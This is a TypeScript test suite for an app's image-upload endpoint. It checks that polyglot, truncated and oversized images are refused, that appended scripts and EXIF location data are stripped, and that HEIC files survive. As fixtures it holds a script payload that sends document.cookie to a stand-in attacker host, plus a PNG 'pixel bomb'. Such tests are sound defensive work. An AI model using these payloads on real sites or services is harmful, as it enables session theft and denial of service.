import assert from 'node:assert/strict';
import { randomUUID } from 'node:crypto';
import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { after, test } from 'node:test';
import { crc32 } from 'node:zlib';

import sharp from 'sharp';

import { bearer, signIn, testApp } from './helpers.ts';
import { animation, described, picture } from './media.ts';

const dataDir = fs.mkdtempSync(path.join(os.tmpdir(), 'velkaros-picture-content-'));
const storageDir = path.join(dataDir, 'storage');
const app = await testApp({ dataDir, uploadLimitPerHour: 1000 });
const fan = await signIn(app, '5512345678', 'Aficion2026');
after(async () => {
  await app.close();
  fs.rmSync(dataDir, { recursive: true, force: true });
});

const SCRIPT = Buffer.from('<script>fetch("https://ataque.example/" + document.cookie)</script>');

const upload = (bytes: Buffer, folder = 'velkaros/images/posts/') => {
  const name = `${folder}${randomUUID()}`;
  return app
    .inject({
      method: 'POST',
      url: `/api/v1/storage/${name}`,
      headers: { ...bearer(fan), 'content-type': 'application/octet-stream' },
      payload: bytes,
    })
    .then((res) => ({ res, name }));
};
const download = async (name: string) => (await app.inject(`/storage/${name}`)).rawPayload;

const filesOnDisk = (): number =>
  fs.existsSync(storageDir) ? (fs.readdirSync(storageDir, { recursive: true }) as string[]).length : 0;

// ISO base media boxes, as a HEIC file is made of.
const u8 = (n: number) => Buffer.from([n]);
const u16 = (n: number) => Buffer.from([n >> 8, n & 255]);
const u32 = (n: number) => {
  const b = Buffer.alloc(4);
  b.writeUInt32BE(n);
  return b;
};
const box = (type: string, ...content: Buffer[]) => {
  const body = Buffer.concat(content);
  return Buffer.concat([u32(body.length + 8), Buffer.from(type, 'latin1'), body]);
};
const fullBox = (type: string, version: number, ...content: Buffer[]) =>
  box(type, u8(version), Buffer.alloc(3), ...content);

const HEVC_DATA = Buffer.from('datos hevc de la imagen principal');
const EXIF_DATA = Buffer.concat([u32(0), Buffer.from('Exif\0\0MM\0*CamaraVelkaros 19.4326 N 99.1332 W')]);

/** A HEIC picture of 640 × 480: one coded image item and one Exif item, both in "mdat". */
function heic({ imageLength = HEVC_DATA.length } = {}): Buffer {
  const ftyp = box('ftyp', Buffer.from('heic'), u32(0), Buffer.from('mif1heic'));
  const meta = (imageAt: number, exifAt: number) =>
    fullBox(
      'meta',
      0,
      fullBox('hdlr', 0, u32(0), Buffer.from('pict'), Buffer.alloc(12), u8(0)),
      fullBox('pitm', 0, u16(1)),
      fullBox(
        'iinf',
        0,
        u16(2),
        fullBox('infe', 2, u16(1), u16(0), Buffer.from('hvc1'), u8(0)),
        fullBox('infe', 2, u16(2), u16(0), Buffer.from('Exif'), u8(0)),
      ),
      fullBox(
        'iloc',
        0,
        u8(0x44),
        u8(0x00),
        u16(2),
        ...[
          [1, imageAt, imageLength],
          [2, exifAt, EXIF_DATA.length],
        ].map(([id, offset, length]) => Buffer.concat([u16(id), u16(0), u16(1), u32(offset), u32(length)])),
      ),
      box(
        'iprp',
        box('ipco', fullBox('ispe', 0, u32(640), u32(480))),
        fullBox('ipma', 0, u32(1), u16(1), u8(1), u8(0x81)),
      ),
    );
  // Offsets depend on the size of "meta", which does not depend on their values.
  const dataAt = ftyp.length + meta(0, 0).length + 8;
  const mdat = box('mdat', HEVC_DATA, EXIF_DATA);
  return Buffer.concat([ftyp, meta(dataAt, dataAt + HEVC_DATA.length), mdat]);
}

/** A PNG whose header claims 20 000 × 20 000 pixels: kilobytes that would decode to over a gigabyte. */
async function pixelBomb(): Promise<Buffer> {
  const png = Buffer.from(await picture('png', 1, 1));
  png.writeUInt32BE(20_000, 16);
  png.writeUInt32BE(20_000, 20);
  png.writeUInt32BE(crc32(png.subarray(12, 29)), 29);
  return png;
}

const refused: [string, () => Promise<Buffer> | Buffer][] = [
  ['a GIF header followed by a script', () => Buffer.concat([Buffer.from('GIF89a'), SCRIPT])],
  ['a PNG signature followed by text', () => Buffer.concat([Buffer.from('89504e470d0a1a0a', 'hex'), SCRIPT])],
  ['a JPEG cut short', async () => (await picture('jpeg', 40, 30)).subarray(0, 200)],
  ['a PNG claiming more pixels than any camera takes', pixelBomb],
  ['a HEIC header followed by a script', () => Buffer.concat([box('ftyp', Buffer.from('heic'), u32(0)), SCRIPT])],
  ['a HEIC picture followed by a script', () => Buffer.concat([heic(), SCRIPT])],
  ['a HEIC picture cut short', () => heic().subarray(0, heic().length - 10)],
  ['a HEIC picture whose image data lie outside the file', () => heic({ imageLength: 10_000 })],
];

for (const [label, bytesOf] of refused) {
  test(`${label} is refused as no picture and nothing is stored`, async () => {
    const before = filesOnDisk();
    const { res } = await upload(await bytesOf());
    assert.equal(res.statusCode, 415);
    assert.match(res.json().error, /imagen/);
    assert.equal(filesOnDisk(), before);
  });
}

for (const format of ['png', 'jpeg', 'gif', 'webp'] as const) {
  test(`a ${format} picture followed by a script is stored without the script`, async () => {
    const { res, name } = await upload(Buffer.concat([await picture(format, 6, 5), SCRIPT]));
    assert.equal(res.statusCode, 201);
    const stored = await download(name);
    assert.ok(!stored.includes('<script'));
    assert.deepEqual(await described(stored), { format, width: 6, height: 5, pages: 1 });
  });
}

test('a phone photo is stored upright and without its camera data and position', async () => {
  const photo = await sharp({ create: { width: 5, height: 4, channels: 3, background: '#2e7d32' } })
    .jpeg()
    .withMetadata({ orientation: 6 })
    .withExifMerge({ IFD0: { Make: 'CamaraVelkaros' }, IFD3: { GPSLatitudeRef: 'N', GPSLatitude: '19/1 26/1 0/1' } })
    .toBuffer();
  assert.ok(photo.includes('CamaraVelkaros'));

  const { res, name } = await upload(photo, 'velkaros/images/profiles/');
  assert.equal(res.statusCode, 201);
  const stored = await download(name);
  const meta = await sharp(stored).metadata();
  assert.equal(meta.exif, undefined);
  assert.ok(!stored.includes('CamaraVelkaros'));
  assert.deepEqual([meta.width, meta.height], [4, 5]);
});

for (const format of ['gif', 'webp'] as const) {
  test(`an animated ${format} stays animated with its timing`, async () => {
    const { res, name } = await upload(await animation(format));
    assert.equal(res.statusCode, 201);
    const meta = await sharp(await download(name), { animated: true }).metadata();
    assert.deepEqual([meta.format, meta.pages, meta.pageHeight, meta.delay], [format, 2, 3, [100, 200]]);
  });
}

/** A HEIF picture as libheif writes it (AV1-coded, which is all this build encodes), labelled HEIC. */
async function libheifPicture(): Promise<Buffer> {
  const written = await sharp({ create: { width: 64, height: 48, channels: 3, background: '#1565c0' } })
    .withExif({ IFD0: { Make: 'CamaraVelkaros' } })
    .heif({ compression: 'av1' })
    .toBuffer();
  written.write('heic', 8, 'latin1');
  return written;
}

for (const [label, make] of [
  ['built box by box', async () => heic()],
  ['written by libheif', libheifPicture],
] as const) {
  test(`a HEIC picture ${label} keeps its image data and loses its camera data`, async () => {
    const original = await make();
    assert.ok(original.includes('CamaraVelkaros'));
    const { res, name } = await upload(original, 'velkaros/images/profiles/');
    assert.equal(res.statusCode, 201);
    const served = await app.inject(`/storage/${name}`);
    assert.equal(served.headers['content-type'], 'image/heic');
    const stored = served.rawPayload;
    assert.ok(!stored.includes('CamaraVelkaros'));
    // Only blanked, never moved: every other byte is the original one.
    assert.equal(stored.length, original.length);
    assert.ok(stored.every((byte, i) => byte === original[i] || byte === 0));
  });
}
